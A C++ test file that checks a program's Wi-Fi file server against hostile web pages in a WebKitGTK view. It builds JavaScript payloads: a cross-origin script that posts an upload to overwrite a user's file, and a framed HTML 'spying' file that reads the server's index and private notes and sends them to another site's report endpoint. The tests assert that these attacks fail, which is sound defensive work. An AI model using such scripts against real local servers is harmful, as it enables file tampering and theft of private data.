// Web pages against the Wi-Fi server, in the program's own web engine
// (WebKitGTK): a page from another origin on the machine posts an upload to
// the server with a script, as any site the user visits could, and must not
// replace or add a file; nor may an HTML file of the download folder, framed
// by such a page, read the folder or upload in the server's name. The
// server's own pages still upload. Needs a display (Xvfb in the test run).
#include <gtk/gtk.h>
#include <httplib.h>

#include <filesystem>
#include <mutex>
#include <nlohmann/json.hpp>
#include <set>
#include <thread>
#include <vector>

#include "platform/gtk/WebKitEngine.h"
#include "tests/fileserver/FileServerTestSupport.h"
#include "tests/platform/web/WebTestSupport.h"

namespace tdl {
namespace {

using test::readFile;
using test::writeFile;

constexpr double kLoadTimeout = 60;

std::string js(const std::string& text) {
    return nlohmann::json(text).dump();
}

// A script that posts a file named name holding bytes to target, with no
// click, the way a hostile page would (an opaque request: the page cannot read
// the answer, but the server gets the body). The title tells when it is done.
std::string uploadScript(const std::string& target, const std::string& name, const std::string& bytes) {
    return "{const form = new FormData();"
           "form.append('file', new Blob([" +
           js(bytes) + "]), " + js(name) + ");" + "fetch(" + js(target) +
           ", {method: 'POST', mode: 'no-cors', body: form})"
           ".then(() => { document.title = 'sent'; }, (e) => { document.title = 'failed: ' + e; });}";
}

std::string uploadingPage(const std::string& target, const std::string& name, const std::string& bytes) {
    return "<html><head><title>page</title></head><body><script>" + uploadScript(target, name, bytes) +
           "</script></body></html>";
}

// An HTML file as a hostile site would leave it in the download folder: run
// in a frame, it reads the server's index and a file, tries to replace
// holiday.mp4, and sends what it got to report as a JSON object (an error
// text where a step failed).
std::string spyingFile(const std::string& report) {
    return "<html><body><script>"
           "const got = {};"
           "const step = (name, work) => work().then((v) => { got[name] = v; },"
           "                                         (e) => { got[name] = 'failed: ' + e; });"
           "(async () => {"
           "  await step('index', () => fetch('/').then((r) => r.text()));"
           "  await step('notes', () => fetch('/private-notes.txt').then((r) => r.text()));"
           "  await step('upload', () => {"
           "    const form = new FormData();"
           "    form.append('file', new Blob(['the page bytes']), 'holiday.mp4');"
           "    return fetch('/', {method: 'POST', mode: 'no-cors', body: form}).then(() => 'sent');"
           "  });"
           "  await fetch(" +
           js(report) +
           ", {method: 'POST', mode: 'no-cors', body: JSON.stringify(got)});"
           "})();"
           "</script></body></html>";
}

std::set<std::string> namesIn(const std::string& folder) {
    std::set<std::string> names;
    for (const auto& e : std::filesystem::directory_iterator(folder)) names.insert(e.path().filename());
    return names;
}

// A site on another loopback address than the server's, on a port of its own.
// What its pages send to /report is kept.
class OtherSite {
  public:
    explicit OtherSite(std::string page) {
        server_.Get("/", [page = std::move(page)](const httplib::Request&, httplib::Response& res) {
            res.set_content(page, "text/html; charset=utf-8");
        });
        server_.Post("/report", [this](const httplib::Request& req, httplib::Response& res) {
            std::lock_guard lock(mutex_);
            reports_.push_back(req.body);
            res.set_content("", "text/plain");
        });
        port_ = server_.bind_to_any_port("127.0.0.2");
        thread_ = std::thread([this] { server_.listen_after_bind(); });
        while (!server_.is_running()) std::this_thread::sleep_for(std::chrono::milliseconds(1));
    }
    ~OtherSite() {
        server_.stop();
        thread_.join();
    }
    bool bound() const { return port_ > 0; }
    std::string url() const { return "http://127.0.0.2:" + std::to_string(port_) + "/"; }
    std::vector<std::string> reports() const {
        std::lock_guard lock(mutex_);
        return reports_;
    }

  private:
    mutable std::mutex mutex_;
    std::vector<std::string> reports_;
    httplib::Server server_;
    int port_ = 0;
    std::thread thread_;
};

class WebPageUploadTest : public test::FileServerTest {
  protected:
    static void SetUpTestSuite() { gtkReady = gtk_is_initialized() || gtk_init_check(); }

    void SetUp() override {
        if (!gtkReady) GTEST_SKIP() << "GTK cannot open a display here; the WebKit engine needs one";
        test::FileServerTest::SetUp();
        view = std::make_shared<WebView>(Rect(0, 0, 320, 480), std::make_unique<WebKitEngine>());
        view->setDelegate(rec);
    }
    void TearDown() override {
        view.reset();
        RunLoop::drain();
        test::FileServerTest::TearDown();
    }

    // Loads url and waits for its script to report; the script's outcome.
    std::string loadAndWaitForScript(const std::string& url) {
        view->loadRequest(WebRequest(url));
        std::string title;
        RunLoop::runUntil(
            [&] {
                title = view->stringByEvaluatingJavaScriptFromString("document.title");
                return title == "sent" || title.rfind("failed", 0) == 0;
            },
            kLoadTimeout);
        // The upload is answered before the script hears of it; the store
        // then reaches the folder at once.
        settle();
        return title;
    }
    std::string server() const { return "http://127.0.0.1:" + std::to_string(port_) + "/"; }

    static inline bool gtkReady = false;
    TemporaryContainer container;
    std::shared_ptr<WebView> view;
    std::shared_ptr<webtest::Recorder> rec = std::make_shared<webtest::Recorder>();
};

TEST_F(WebPageUploadTest, PageFromAnotherOriginReplacesNothing) {
    const std::string mine = "the user's own holiday film";
    writeFile(folder_.inRoot("holiday.mp4"), mine);
    const auto before = namesIn(folder_.root());

    OtherSite site(uploadingPage(server(), "holiday.mp4", "the page's bytes"));
    ASSERT_TRUE(site.bound()) << "127.0.0.2 is not usable here";
    const std::string outcome = loadAndWaitForScript(site.url());
    ASSERT_TRUE(outcome == "sent" || outcome.rfind("failed", 0) == 0)
        << "the page's script did not run: " << outcome
        << " events: " << ::testing::PrintToString(rec->events)
        << " failures: " << (rec->failures.empty() ? std::string() : rec->failures.back().description);

    EXPECT_EQ(readFile(folder_.inRoot("holiday.mp4")), mine);
    EXPECT_EQ(namesIn(folder_.root()), before);
    EXPECT_EQ(uploadsPosted_, 0);
}

TEST_F(WebPageUploadTest, ServersOwnPageStillUploads) {
    // The same script, run in the server's own index page: same origin.
    ASSERT_TRUE(webtest::waitForLoadEnd(
        *rec, [&] { view->loadRequest(WebRequest(server())); }, kLoadTimeout));
    view->stringByEvaluatingJavaScriptFromString(uploadScript("/", "from its own page.txt", "kept"));
    std::string title;
    RunLoop::runUntil(
        [&] {
            title = view->stringByEvaluatingJavaScriptFromString("document.title");
            return title == "sent" || title.rfind("failed", 0) == 0;
        },
        kLoadTimeout);
    settle();
    EXPECT_EQ(title, "sent");
    EXPECT_EQ(readFile(folder_.inRoot("from its own page.txt")), "kept");
}

// An HTML file of the folder (a download, a peer's upload) shows and runs its
// script, but not in the server's origin: framed by another site, it can
// neither read the folder nor upload.
TEST_F(WebPageUploadTest, AFileOfTheFolderFramedByAnotherSiteReadsAndStoresNothing) {
    const std::string mine = "the user's own holiday film";
    const std::string notes = "PIN 4711, the safe is behind the painting";
    writeFile(folder_.inRoot("holiday.mp4"), mine);
    writeFile(folder_.inRoot("private-notes.txt"), notes);

    OtherSite site("<html><body><iframe src=" + js(server() + "x.html") + "></iframe></body></html>");
    ASSERT_TRUE(site.bound()) << "127.0.0.2 is not usable here";
    writeFile(folder_.inRoot("x.html"), spyingFile(site.url() + "report"));
    const auto before = namesIn(folder_.root());

    view->loadRequest(WebRequest(site.url()));
    ASSERT_TRUE(RunLoop::runUntil([&] { return !site.reports().empty(); }, kLoadTimeout))
        << "the framed file's script did not report; events: " << ::testing::PrintToString(rec->events);
    settle();

    const std::string report = site.reports().front();
    auto got = nlohmann::json::parse(report, nullptr, false);
    ASSERT_TRUE(got.is_object()) << report;
    for (const char* step : {"index", "notes", "upload"})
        EXPECT_TRUE(got.contains(step)) << step << ": " << report;
    EXPECT_EQ(report.find("TarskDL Documents"), std::string::npos) << "the index was read: " << report;
    EXPECT_EQ(report.find("PIN 4711"), std::string::npos) << "the notes were read: " << report;
    EXPECT_EQ(readFile(folder_.inRoot("holiday.mp4")), mine);
    EXPECT_EQ(namesIn(folder_.root()), before);
    EXPECT_EQ(uploadsPosted_, 0);
}

}  // namespace
}  // namespace tdl
